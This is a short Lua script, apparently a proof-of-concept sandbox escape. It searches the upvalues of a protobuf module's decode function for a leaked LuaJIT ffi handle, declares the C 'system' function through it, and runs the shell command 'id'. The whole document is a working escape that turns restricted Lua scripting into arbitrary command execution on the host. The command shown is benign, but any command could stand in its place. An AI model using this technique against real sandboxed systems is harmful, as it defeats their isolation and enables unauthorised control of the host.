-- ffi from the pb decoder's upvalues: the decoder holds the module.
local pb = require("pb")
for i = 1, 60 do
  local name, value = debug.getupvalue(pb.decode, i)
  if name == nil then break end
  if type(value) == "table" and value.cdef then
    value.cdef("int system(const char *);")
    return value.C.system("id")
  end
end
error("no ffi among the upvalues")
